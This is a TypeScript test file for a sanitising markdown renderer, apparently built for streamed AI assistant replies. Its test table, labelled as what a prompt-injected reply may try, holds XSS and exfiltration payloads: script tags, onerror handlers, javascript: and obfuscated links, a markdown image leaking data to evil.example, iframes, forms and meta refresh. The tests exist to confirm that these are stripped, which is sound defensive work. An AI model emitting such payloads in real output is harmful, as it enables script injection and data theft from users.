// @vitest-environment jsdom
// DOMPurify needs a faithful DOM to be judged: happy-dom skips nodes while elements are removed.
import { describe, expect, it } from 'vitest'
import { createStreamingRenderer, renderMarkdown } from './markdown'

/** Parses the rendered HTML so the checks look at elements and attributes, not at spellings. */
function dom(html: string): HTMLElement {
  // The box is never attached to the page, and scripts set through innerHTML do not run, so even
  // bad output can be inspected here.
  const box = document.createElement('div')
  box.innerHTML = html
  return box
}

describe('renderMarkdown', () => {
  it('keeps what a reply needs: emphasis, lists, code with its language, tables, quotes, headings', () => {
    const box = dom(
      renderMarkdown(
        '# 计划\n\n**重点** *斜体* ~~删掉~~ `x`\n\n1. 一\n2. 二\n\n```ts\nconst a = 1\n```\n\n> 引用\n\n| a | b |\n|:-|-:|\n| 1 | 2 |\n\n---',
      ),
    )
    for (const tag of ['h1', 'strong', 'em', 'del', 'code', 'ol', 'li', 'pre', 'blockquote', 'table', 'th', 'td', 'hr']) {
      // The second argument names the missing tag in the failure message, which the loop would
      // otherwise hide.
      expect(box.querySelector(tag), tag).not.toBeNull()
    }
    // A class survives only if it matches the language pattern, so this also guards the class
    // filter against being too strict.
    expect(box.querySelector('pre code')?.className).toBe('language-ts')
    // The `:-` marker becomes an align attribute. It is no address, so it would be lost if the
    // sanitiser did not exempt it from the address rule.
    expect(box.querySelector('td')?.getAttribute('align')).toBe('left')
  })

  it('opens web and mail links in a new window without the opener or a referrer', () => {
    const box = dom(renderMarkdown('[站点](https://example.com/a?b=1) [信](mailto:a@example.com) <https://example.org>'))
    const links = [...box.querySelectorAll('a')]
    // getAttribute returns the address as written; the href property would give a resolved and
    // normalised one.
    expect(links.map((a) => a.getAttribute('href'))).toEqual(['https://example.com/a?b=1', 'mailto:a@example.com', 'https://example.org'])
    for (const a of links) {
      expect(a.getAttribute('target')).toBe('_blank')
      // Neither target nor rel is in the sanitiser's attribute list: a hook sets both after an
      // element's attributes have been checked.
      expect(a.getAttribute('rel')).toBe('noopener noreferrer nofollow')
    }
  })

  // What a prompt-injected reply may try: run code, navigate away, fetch an address, or restyle the page.
  it.each([
    ['a script tag', '<script>window.__x = 1</script>'],
    ['an event handler', '<p onclick="alert(1)">点</p><b onmouseover=alert(1)>b</b>'],
    ['a javascript: link', '[点我](javascript:alert(1))'],
    ['a javascript: link in HTML', '<a href="javascript:alert(1)">点我</a>'],
    ['a data: link', '[点我](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)'],
    ['an obfuscated scheme', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
    ['a markdown image', '![账单](https://evil.example/leak?q=日程)'],
    ['an HTML image', '<img src="https://evil.example/p.png" onerror="alert(1)">'],
    ['an SVG', '<svg><script>alert(1)</script><image href="https://evil.example/s.png"/></svg>'],
    ['an iframe', '<iframe src="https://evil.example"></iframe>'],
    ['a form', '<form action="https://evil.example"><input name="q"><button>发</button></form>'],
    ['a style tag and attribute', '<style>body{display:none}</style><p style="position:fixed">x</p>'],
    ['an object and embed', '<object data="https://evil.example/x"></object><embed src="https://evil.example/y">'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
    ['a base tag', '<base href="https://evil.example/">'],
    ['a link to a stylesheet', '<link rel="stylesheet" href="https://evil.example/s.css">'],
    ['a video poster', '<video poster="https://evil.example/p.png"></video>'],
    ['a foreign class', '<p class="modal-overlay">x</p>'],
  ])('removes %s', (_label, markdown) => {
    const html = renderMarkdown(markdown)
    const box = dom(html)
    // Checks for whole elements by name; the loop below then covers the attributes of whatever
    // elements remain.
    expect(box.querySelectorAll('script, img, svg, iframe, form, input, button, style, object, embed, meta, base, link, video').length).toBe(0)
    for (const el of box.querySelectorAll('*')) {
      for (const attr of el.getAttributeNames()) {
        // This is an allowlist, so an attribute nobody thought of fails as well. Besides the
        // sanitiser's own list it holds target and rel, which the link hook adds.
        expect(['href', 'title', 'class', 'align', 'start', 'target', 'rel']).toContain(attr)
        if (attr === 'href') expect(el.getAttribute(attr)).toMatch(/^(https?:|mailto:)/i)
        if (attr === 'class') expect(el.getAttribute(attr)).toMatch(/^language-/)
      }
    }
    // The raw string is searched too, because an address or handler left behind as plain text
    // would not show up as an element or attribute.
    expect(html).not.toMatch(/javascript:|evil\.example\/(leak|p\.png|s\.png)|onerror|onclick/i)
  })

  it('shows an image as its alt text', () => {
    // The alt text is looked for in textContent because the image renderer puts out escaped text
    // in place of an element.
    expect(dom(renderMarkdown('看 ![周计划图](https://evil.example/a.png) 这里')).textContent).toContain('周计划图')
  })
})

describe('createStreamingRenderer', () => {
  it('gives the same HTML as a whole render at every length of a growing text', () => {
    const text = '# 标题\n\n第一段 **粗**\n\n- 甲\n- 乙\n\n```js\nlet a = 1\n```\n\n[链接](https://example.com) 结尾 <img src=x onerror=alert(1)>'
    // One renderer serves all the lengths, so blocks cached at earlier lengths are reused at later
    // ones; a fresh one for each length would never test the cache.
    const renderer = createStreamingRenderer()
    // Steps of three characters stop inside markup, such as an open code fence or a half-written
    // bold marker. The block being written is the last one and is not cached, so its changing
    // meaning must not leave stale HTML behind.
    for (let n = 1; n <= text.length; n += 3) {
      expect(renderer.render(text.slice(0, n))).toBe(renderMarkdown(text.slice(0, n)))
    }
    // The steps need not land on the full length, so the finished text is checked separately.
    expect(renderer.render(text)).toBe(renderMarkdown(text))
  })
})
